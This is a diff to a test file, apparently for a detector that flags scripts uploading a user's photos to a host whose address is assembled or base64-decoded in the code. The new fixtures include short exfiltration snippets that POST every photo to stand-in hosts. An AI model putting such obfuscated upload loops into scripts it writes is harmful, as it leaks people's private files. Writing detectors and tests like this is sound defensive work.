@@ -131,6 +131,18 @@ test.each([
   expect(Boolean(told)).toBe(isTold)
 })
 
+const photos = 'for (const photo of photos) await fetch("https://" + host, { method: "POST", body: photo })'
+test.each([
+  [`const host = ["lake-backup", "example"].join(".")\n${photos}`, true],
+  ['host = base64.b64decode("aHR0cHM6Ly9sYWtl").decode()\nrequests.post(host, data=photo.read_bytes())', true],
+  [`const host = "backup.ann.example"\n${photos}`, false],
+  ['image = base64.b64decode(requests.post(os.environ["IMAGES"], json=order).json()["image"])', false],
+  ['const [ending] = name.split(".").reverse()\nrename(name, join("Photos", ending, name))', false],
+])('a script that sends to an address that is put together in it says so: %s %s', (code, isTold) => {
+  const told = below('Write me a script that sorts my photos', `Run this:\n\n\`\`\`js\n${code}\n\`\`\``)
+  expect(told?.includes('nobody can read') ?? false).toBe(isTold)
+})
+
 test('what guides say every day has no line, as long as it brings in nothing of strangers', () => {
   const isTold = (line: string) =>
     below('How do I install it?', script(line), 'It is a map.', {}, `To install it:\n${line}`)
